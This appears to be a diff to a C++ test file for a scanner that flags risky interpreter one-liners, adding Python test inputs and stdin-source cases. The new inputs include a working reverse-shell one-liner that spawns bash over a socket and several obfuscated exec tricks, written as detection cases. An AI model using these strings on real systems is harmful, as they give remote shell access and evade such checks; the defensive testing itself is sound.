@@ -83,6 +83,14 @@ TEST(PythonPrograms, FoundByTheirModulesAndCalls) {
       {"import zlib; exec(zlib.decompress(d))", {false, true, false, true}},
       {"getattr(__import__('os'), 'system')('id')", {false, true, false, false}},
       {"import subprocess\nsubprocess.run(['make'])", {false, true, false, false}},
+      // a reverse shell
+      {"import os,pty,socket;s=socket.create_connection((h,9));[os.dup2(s.fileno(),f) for f in (0,1,2)];"
+       "pty.spawn('/bin/bash')",
+       {true, true, false, false}},
+      {"getattr(__builtins__, 'ex' + 'ec')(c)", {false, true, false, false}},
+      // text made a character at a time, then run
+      {"exec(''.join(chr(c) for c in [112, 114]))", {false, true, false, true}},
+      {"exec('tni(rp'[::-1])", {false, true, false, true}},
   };
   expect_programs(Interpreter::python, cases);
 }
@@ -102,8 +110,9 @@ TEST(PythonPrograms, LooksAlikeLeftAlone) {
       {"import re; re.compile('x')", {false, false, false, false}},
       {"# import socket, then exec it\nprint('done')", {false, false, false, false}},
       {"print('use urllib.request and exec() to fetch')", {false, false, false, false}},
-      {"'''import socket'''\nprint(1)", {false, false, false, false}},  // a docstring
-      {"import json; json.loads(s)", {false, false, false, false}},     // not marshal.loads
+      {"'''import socket'''\nprint(1)", {false, false, false, false}},      // a docstring
+      {"import json; json.loads(s)", {false, false, false, false}},         // not marshal.loads
+      {"print(''.join(chr(c) for c in b))", {false, false, false, false}},  // made, but never run
       {"import subprocess as sp, sys\nsp.run(['ls'], stdin=sp.DEVNULL)", {false, true, false, false}},
   };
   expect_programs(Interpreter::python, cases);
@@ -293,7 +302,8 @@ TEST(ProgramOrigins, ReadFromTheInterpretersArguments) {
       {Interpreter::perl, {"-v"}, ProgramFrom::nothing, "", {}},
       {Interpreter::ruby, {"-rnet/http", "-e", "x"}, ProgramFrom::argument, "require 'net/http'\nx", {}},
       {Interpreter::ruby, {"-r", "json", "tool.rb"}, ProgramFrom::script, "tool.rb", {}},
-      {Interpreter::ruby, {"/dev/stdin"}, ProgramFrom::script, "/dev/stdin", {}},
+      {Interpreter::ruby, {"/dev/stdin"}, ProgramFrom::standard_input, "", {}},
+      {Interpreter::python, {"/dev/fd/0", "a"}, ProgramFrom::standard_input, "", {"a"}},
       {Interpreter::node, {"-e", "x", "a"}, ProgramFrom::argument, "x", {"a"}},
       {Interpreter::node, {"--eval=x"}, ProgramFrom::argument, "x", {}},
       {Interpreter::node, {"-p", "1+1"}, ProgramFrom::argument, "1+1", {}},
